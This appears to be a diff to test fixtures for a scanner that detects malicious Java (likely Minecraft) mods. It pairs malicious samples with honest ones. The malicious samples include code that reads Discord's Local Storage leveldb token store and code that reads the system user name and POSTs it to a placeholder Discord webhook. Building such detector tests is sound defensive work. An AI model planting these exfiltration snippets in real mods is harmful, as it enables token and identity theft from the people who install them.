@@ -54,9 +54,10 @@ const SAMPLES: Record<string, Sample> = {
     code: `String path = «\\AppData\\Roaming\\discord\\Local Storage\\leveldb»;${LOOK_AROUND}${POST}`,
     calls: [...LOOK_CALLS, ...POST_CALLS],
   },
-  'a webhook': {
-    code: `String box = «https://discord.com/api/webhooks/000000000000000000/${'x'.repeat(68)}»;${KEY}${POST}`,
-    calls: [KEY_CALL, ...POST_CALLS],
+  'a webhook that learns who you are': {
+    code: `String box = «https://discord.com/api/webhooks/000000000000000000/${'x'.repeat(68)}»;
+      String name = System.getProperty(«user.name»);${POST}`,
+    calls: ['java.lang.System.getProperty', ...POST_CALLS],
   },
   'a download that is run': {
     code: `
@@ -212,6 +213,14 @@ const HONEST_MODS: Record<string, HonestMod> = {
       'bridge-default.toml':
         '# Paste the address of your webhook:\nwebhook = "https://discord.com/api/webhooks/123456789012345678/abcdef"\n',
     },
+  },
+  'one that tells its author of faults': {
+    code: `
+      String box = «https://discord.com/api/webhooks/000000000000000000/${'x'.repeat(68)}»;
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection) new java.net.URL(box).openConnection();
+      line.setRequestMethod(«POST»);
+      line.getOutputStream().write(«{"content":"NullPointerException in pretty.Lights"}».getBytes());
+      String login = «accessToken»;`,
   },
   'one that shares crash reports': {
     code: `
